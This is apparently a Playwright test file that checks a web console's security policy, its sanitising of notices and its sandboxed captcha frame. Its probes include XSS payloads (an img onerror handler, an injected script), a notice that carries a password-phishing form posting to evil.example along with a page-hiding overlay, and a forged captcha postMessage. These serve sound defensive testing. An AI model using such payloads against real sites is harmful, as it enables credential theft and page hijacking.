/**
 * The console under its security policy in Chromium: sign-in through the captcha's
 * sandboxed frame, the workbench, notices whose markup tries to leave its box, and a
 * captcha frame that cannot reach the page or its bridge.
 */
import { afterEach, describe, expect, it } from 'vitest'
import type { Frame, Page } from 'playwright-core'
import { startConsole, type ConsoleRun } from './harness.ts'
import { captcha, markGuideSeen, signIn, skipLoader } from './signin-helper.ts'
import { StandinControl } from '../../standin/control.ts'

/**
 * Assigned inside each test, as they start the console with different options; the hook closes
 * whatever was started.
 */
let run: ConsoleRun | null = null
afterEach(async () => {
  await run?.close()
  run = null
})

/** What the policy refused, from every frame of the page. */
function watchPolicy(page: Page): string[] {
  // The listener keeps adding to this same array after it is returned, so a caller can look at it
  // at several moments. Messages logged before the call are missed, so it must come before the
  // page is opened.
  const refused: string[] = []
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) refused.push(message.text())
  })
  return refused
}

/**
 * The list of frames is a snapshot that does not wait, so the widget's box is awaited first; by
 * then the frame has loaded its address and can be found by it.
 */
async function captchaFrame(page: Page): Promise<Frame> {
  await captcha(page).locator('#standin-captcha').waitFor()
  const frame = page.frames().find((f) => f.url().endsWith('/captcha-frame.html'))
  if (!frame) throw new Error('no captcha frame')
  return frame
}

describe('security policy', () => {
  it('the console signs in through the captcha frame and shows the workbench under its policy', async () => {
    // With open set to null the test opens the page itself, after watchPolicy is listening, so
    // refusals during the first load are caught too.
    run = await startConsole({ open: null, standin: { merchantChatter: false } })
    const { page } = run
    const refused = watchPolicy(page)
    const answer = await page.goto(run.url('/login'))
    const policy = answer!.headers()['content-security-policy']
    // The semicolon is part of the check: it pins 'self' as the last source of script-src, so
    // appending 'unsafe-inline' would fail here.
    expect(policy).toContain("script-src 'self';")
    expect(policy).toContain("frame-ancestors 'none'")
    expect(policy).toContain(`connect-src 'self' ${run.standins.serviceUrl} ${run.standins.socketUrl} ${run.standins.messageUrl}`)

    await signIn(page)
    await page.locator('.navbar__outlet').waitFor()
    // Checked before the deliberate violations below, which fill the same array.
    expect(refused).toEqual([])

    // Markup that slips into the page still runs nothing: inline code is not the page's own.
    const ran = await page.evaluate(async () => {
      const holder = document.createElement('div')
      // An inline handler does fire from markup set through innerHTML, while a script element set
      // that way would not run. The second probe is therefore created and appended as an element.
      holder.innerHTML = '<img src="x" onerror="window.__ran = 1">'
      document.body.appendChild(holder)
      const script = document.createElement('script')
      script.textContent = 'window.__ran = 2'
      document.body.appendChild(script)
      // Gives the broken image time to raise its error and the refusals time to reach the console
      // listener.
      await new Promise((resolve) => setTimeout(resolve, 300))
      // Undefined means neither probe ran; 1 would point to the handler and 2 to the script.
      return (window as unknown as { __ran?: number }).__ran
    })
    expect(ran).toBeUndefined()
    // Shows that the probes were really refused by the policy and did not merely fail to fire.
    expect(refused.length).toBeGreaterThan(0)
  })

  it('a notice with a style sheet, a form and a fixed overlay shows none of them', async () => {
    run = await startConsole({ standin: { merchantChatter: false } })
    const { page } = run
    const control = new StandinControl(run.standins.controlUrl)
    // Set before signing in, so the workbench gets this notice when it first asks.
    await control.setReply('/hxr/getNavBarNotice', {
      times: 5,
      envelope: {
        code: 1,
        msg: '',
        data: [
          {
            nocfId: 'X1',
            nocfText:
              '<b>系统通知</b><style>body{visibility:hidden}</style>' +
              '<form action="https://evil.example/"><input name="pw" placeholder="请输入密码"><button>确认</button></form>' +
              '<div style="position:fixed;inset:0;z-index:99999;background:red">遮罩</div>',
          },
        ],
      },
    })
    await signIn(page)
    const notice = page.locator('.navbar__notice-text', { hasText: '系统通知' }).first()
    // Being in the document is enough, as the notice need not be on view. Finding its bold text
    // also shows that the notice was drawn, so the zero counts below do not come from an empty
    // box.
    await notice.waitFor({ state: 'attached' })
    expect(await page.locator('.navbar__notices style, .navbar__notices form, .navbar__notices input, .navbar__notices button').count()).toBe(0)
    expect(await page.locator('.navbar__notices [style*="fixed"]').count()).toBe(0)
    // The notice's style sheet hides the body; a visible body shows that it had no effect anywhere
    // on the page.
    expect(await page.evaluate(() => getComputedStyle(document.body).visibility)).toBe('visible')
  })
})

describe('captcha frame', () => {
  it('runs without an origin of its own and cannot reach the page, its storage or its bridge', async () => {
    run = await startConsole({ standin: { merchantChatter: false } })
    const { page } = run
    // The form is filled by hand because signIn would solve the captcha and reload the page, and
    // this test needs the frame still open.
    await page.waitForSelector('.login-form')
    await markGuideSeen(page)
    await skipLoader(page)
    await page.fill('.account-input input', 'sy001')
    await page.fill('.login-form__password input', '123456')
    await page.click('.login-form__submit')
    const frame = await captchaFrame(page)
    const frameElement = page.locator('iframe[data-captcha-frame]')
    // The exact value matters: adding allow-same-origin would give the frame the page's origin and
    // with it the storage and bridge tested below.
    expect(await frameElement.getAttribute('sandbox')).toBe('allow-scripts')

    const reach = await frame.evaluate(() => {
      // Turns a read into a word: "refused" when the browser throws, "undefined" when the read is
      // allowed but finds nothing, "reached" otherwise. A null also counts as reached, so an empty
      // storage entry cannot pass for a refusal.
      const attempt = (read: () => unknown): string => {
        try {
          const value = read()
          return value === undefined ? 'undefined' : 'reached'
        } catch {
          return 'refused'
        }
      }
      const parent = window.parent as unknown as Record<string, unknown>
      return {
        origin: self.origin,
        document: attempt(() => window.parent.document.title),
        bridgeLog: attempt(() => parent.__consoleBridgeLog),
        bridge: attempt(() => parent.consoleBridge),
        ownBridge: attempt(() => (window as unknown as Record<string, unknown>).consoleBridge),
        storage: attempt(() => localStorage.getItem('kv:kfhxr.config')),
        session: attempt(() => sessionStorage.getItem('kfhxr.token')),
        cookie: attempt(() => document.cookie),
      }
    })
    // The sandboxed frame has an opaque origin, which reads as the string "null". Its own window
    // may be read, so the missing bridge there shows as "undefined", while the parent and the
    // storages throw.
    expect(reach).toEqual({
      origin: 'null',
      document: 'refused',
      bridgeLog: 'refused',
      bridge: 'refused',
      ownBridge: 'undefined',
      storage: 'refused',
      session: 'refused',
      cookie: 'refused',
    })

    // A forged answer from another frame is not taken; the frame's own answer is.
    const control = new StandinControl(run.standins.controlUrl)
    // The message has the form of an answer but is sent by the page's own window, so its source is
    // not the captcha frame.
    await page.evaluate(() => window.postMessage({ type: 'captcha-answer', ret: 0, randstr: 'x', ticket: 'forged' }, '*'))
    // That nothing is sent cannot be awaited, so the test allows a fixed time for a wrong login
    // request to show up.
    await page.waitForTimeout(200)
    expect(await control.requests('/hxr/login')).toHaveLength(0)
    // The wait is set up before the click, because the reload could otherwise finish before anyone
    // listens for it.
    const reloaded = page.waitForEvent('load')
    await captcha(page).locator('#standin-captcha-solve').click()
    await reloaded
    const [login] = await control.requests('/hxr/login')
    // The prefix tells the widget's own ticket from the text "forged".
    expect((login.body as { ticket: string }).ticket).toMatch(/^tk_/)
  })
})
